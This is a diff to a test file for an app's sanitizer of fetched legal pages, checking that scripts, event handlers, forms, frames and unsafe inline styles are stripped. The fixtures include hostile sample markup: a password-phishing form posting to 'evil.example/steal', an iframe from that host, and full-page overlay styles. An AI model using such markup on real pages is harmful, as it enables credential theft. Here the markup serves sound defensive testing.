@@ -4,6 +4,7 @@ import { afterEach, describe, expect, it, vi } from 'vitest';
 import { click, settle, startTestApp } from '../testing/harness';
 import { sanitizeDocument } from './documents';
 import { settings } from '../settings';
+import { keptInlineStyle } from './documentStyles';
 
 const HOSTILE = `<!DOCTYPE html><html><head><style>body { padding: 3px } h1 { color: #963A29 }</style>
 <script>window.__ranHead = 1</script></head>
@@ -27,7 +28,7 @@ describe('legal pages', () => {
       vi.spyOn(Date, 'now').mockReturnValue(now);
       const app = await startTestApp({ prepare: (fake) => fake.http.on('termsconditions.html', page('<h1>Terms</h1><p>Be kind.</p>')) });
       app.shell.navigate('TermsConditions');
-      await settle();
+      await vi.waitFor(() => expect(app.screen('TermsConditions').querySelector('#Trms h1')).not.toBeNull());
       const request = app.fake.http.last('termsconditions.html');
       expect(new URL(request?.url ?? '').pathname).toBe('/App_Themes/en/TermsConditions/termsconditions.html');
       expect(request?.params).toEqual([['cache', String(now)]]);
@@ -45,7 +46,7 @@ describe('legal pages', () => {
   it('asks for the privacy policy at the same address, without a query', async () => {
     const app = await startTestApp({ prepare: (fake) => fake.http.on('PrivacyPolicy.html', page('<p>Private.</p>')) });
     app.shell.navigate('PrivacyPolicy');
-    await settle();
+    await vi.waitFor(() => expect(app.screen('PrivacyPolicy').querySelector('#privacy')?.textContent).toContain('Private.'));
     const request = app.fake.http.last('PrivacyPolicy.html');
     expect(request?.url).toBe(`${window.location.origin}/App_Themes/en/PrivacyPolicy/PrivacyPolicy.html`);
     expect(app.store.get('reloadMain')).toBe('1');
@@ -55,7 +56,7 @@ describe('legal pages', () => {
   it('shows a document with scripts and event handlers without running them', async () => {
     const app = await startTestApp({ prepare: (fake) => fake.http.on('termsconditions.html', page(HOSTILE)) });
     app.shell.navigate('TermsConditions');
-    await settle(10);
+    await vi.waitFor(() => expect(app.screen('TermsConditions').querySelector('#Trms h1')).not.toBeNull());
     const shadow = app.screen('TermsConditions').querySelector('#Trms') as HTMLElement;
     expect(shadow.querySelector('h1')?.textContent).toBe('Terms');
     expect(shadow.querySelectorAll('script')).toHaveLength(0);
@@ -63,10 +64,10 @@ describe('legal pages', () => {
     expect(handlers).toEqual([]);
     expect(shadow.querySelector('a[href^="javascript"]')).toBeNull();
     (shadow.querySelector('p') as HTMLElement).click();
-    // The document's own style survives, limited to the page box, its body rule aimed at the box.
+    // The document's own style survives, rebuilt inside the page box, its body rule aimed at the box.
     const css = [...shadow.querySelectorAll('style')].map((s) => s.textContent).join('');
-    expect(css).toContain('@scope ([id="Trms"] > .document)');
-    expect(css).toContain(':scope { padding: 3px }');
+    expect(css).toContain('[id="Trms"] > .document { padding: 3px }');
+    expect(css).toContain('[id="Trms"] > .document h1 { color: #963A29 }');
     // Its ids cannot meet the app's.
     expect(shadow.querySelector('h1')?.id).toBe('user-content-top');
     // Links leave the app by the system handler; an in-page link never changes the route.
@@ -86,7 +87,7 @@ describe('legal pages', () => {
         <a href="https://zorvane.example/more">more</a></body></html>`;
       const app = await startTestApp({ prepare: (fake) => fake.http.on('termsconditions.html', page(markup)) });
       app.shell.navigate('TermsConditions');
-      await settle();
+      await vi.waitFor(() => expect(app.screen('TermsConditions').querySelector('#Trms img')).not.toBeNull());
       const view = app.screen('TermsConditions').querySelector('#Trms') as HTMLElement;
       const folder = 'https://svc.zorvane.test/App_Themes/en/TermsConditions/';
       expect(view.querySelector('img')?.getAttribute('src')).toBe(`${folder}img/seal.png`);
@@ -101,6 +102,28 @@ describe('legal pages', () => {
     } finally {
       settings.serviceHost = '';
     }
+  });
+
+  it('drops forms, controls and frames, and keeps only the inline style that stays in the page', () => {
+    const clean = sanitizeDocument(
+      document,
+      `<body><form action="https://evil.example/steal"><label>Password <input type="password" name="pw"></label>
+<button type="submit">Sign in</button><select><option>1</option></select><textarea>t</textarea></form>
+<iframe src="https://evil.example/"></iframe><object data="x"></object><embed src="x"><dialog open>d</dialog>
+<p style="position: fixed; inset: 0; color: red; background: image-set('p.png' 1x); behavior: url(x.htc)">Words</p>
+<p data-zorvane-style="0">Plain</p></body>`,
+      keptInlineStyle,
+    );
+    const holder = document.createElement('div');
+    holder.append(clean.body);
+    expect(holder.querySelectorAll('form, input, button, select, option, textarea, iframe, object, embed, dialog')).toHaveLength(0);
+    expect(holder.textContent).toContain('Password');
+    const [styled, plain] = [...holder.querySelectorAll('p')];
+    expect(styled?.style.position).toBe('');
+    expect(styled?.style.backgroundImage).toBe('');
+    expect(styled?.style.color).toBe('red');
+    expect(plain?.getAttribute('style')).toBeNull();
+    expect(holder.querySelector('[data-zorvane-style]')).toBeNull();
   });
 
   it('sanitises markup that arrives without a head or body', () => {
